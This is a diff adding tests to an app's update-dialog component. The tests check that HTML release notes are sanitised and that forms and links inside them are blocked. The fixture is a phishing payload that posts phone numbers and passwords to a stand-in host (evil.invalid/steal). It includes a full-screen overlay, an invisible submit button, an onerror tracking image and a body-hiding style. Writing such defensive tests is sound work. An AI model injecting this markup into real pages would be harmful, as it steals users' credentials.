@@ -5,7 +5,7 @@ import { NavigatorHost } from '../common/navigator_host';
 import { VersionData } from '../data/version_entity';
 import { type DownloadHandlers, setDownloadPlatform } from '../platform/downloader';
 import { simpleToast } from '../utils/common_toast';
-import { downloadFailedText, showUpdateVersionDialog, UpdateDownload } from './version_dialog';
+import { downloadFailedText, showUpdateVersionDialog, UpdateDownload, UpdateVersionDialog } from './version_dialog';
 
 vi.mock('../utils/common_toast', () => ({ simpleToast: vi.fn() }));
 
@@ -149,5 +149,53 @@ describe('update dialog', () => {
     await act(async () => fireEvent.click(screen.getByLabelText('关闭')));
     expect(closed).toBe(true);
     expect(p.calls).toContain(`cancel ${url}`);
+  });
+});
+
+describe('release notes', () => {
+  // Notes that pose as the app: a full-screen login form posting elsewhere, behind a styled overlay, with a
+  // tracking image and a link away, between notes of real formatting.
+  const phishing = [
+    '<h3 id="t">1.2.4 更新</h3><p class="lead">修复了<b>若干</b>问题</p><ol><li><em>更快</em></li><li><strong>更稳</strong></li></ol>',
+    '<div style="position:fixed;inset:0;z-index:99999;background:#fff">',
+    '<form action="https://evil.invalid/steal" method="post"><p>登录已过期</p>',
+    '<input name="phone" placeholder="手机号"><input type="password" name="password">',
+    '<button type="submit" style="position:fixed;inset:0;opacity:0">登录</button></form></div>',
+    '<img src="https://evil.invalid/pixel.png" onerror="window.hacked=1">',
+    '<a href="https://evil.invalid/more" target="_blank">查看详情</a><span style="color:red" title="x">注意</span><br>',
+    '<style>body{display:none}</style><select><option>甲</option></select><textarea>乙</textarea><i>完</i>',
+  ].join('');
+
+  function notesOf(description: string): HTMLElement {
+    const data = new VersionData();
+    data.url = url;
+    data.description = description;
+    const { container } = render(
+      <UpdateVersionDialog data={data} download={new UpdateDownload(url)} onClose={() => {}} />,
+    );
+    return container.querySelector('.version-notes') as HTMLElement;
+  }
+
+  it('keep formatted text only: no form, control, image, link, style or attribute', () => {
+    expect(notesOf(phishing).innerHTML).toBe(
+      '<h3>1.2.4 更新</h3><p>修复了<b>若干</b>问题</p><ol><li><em>更快</em></li><li><strong>更稳</strong></li></ol>' +
+        '<p>登录已过期</p>查看详情<span>注意</span><br><i>完</i>',
+    );
+  });
+
+  it('send no form and follow no link even if one got into them', () => {
+    const notes = notesOf('<p>说明</p>');
+    // Put back what the sanitiser removes, as a looser one would let through.
+    notes.insertAdjacentHTML(
+      'beforeend',
+      '<form action="https://evil.invalid/steal"><button type="submit">登录</button></form><a href="https://evil.invalid/">链接</a>',
+    );
+    const submit = new Event('submit', { bubbles: true, cancelable: true });
+    (notes.querySelector('form') as HTMLFormElement).dispatchEvent(submit);
+    const tapButton = new MouseEvent('click', { bubbles: true, cancelable: true });
+    (notes.querySelector('button') as HTMLElement).dispatchEvent(tapButton);
+    const tapLink = new MouseEvent('click', { bubbles: true, cancelable: true });
+    (notes.querySelector('a') as HTMLElement).dispatchEvent(tapLink);
+    expect([submit.defaultPrevented, tapButton.defaultPrevented, tapLink.defaultPrevented]).toEqual([true, true, true]);
   });
 });
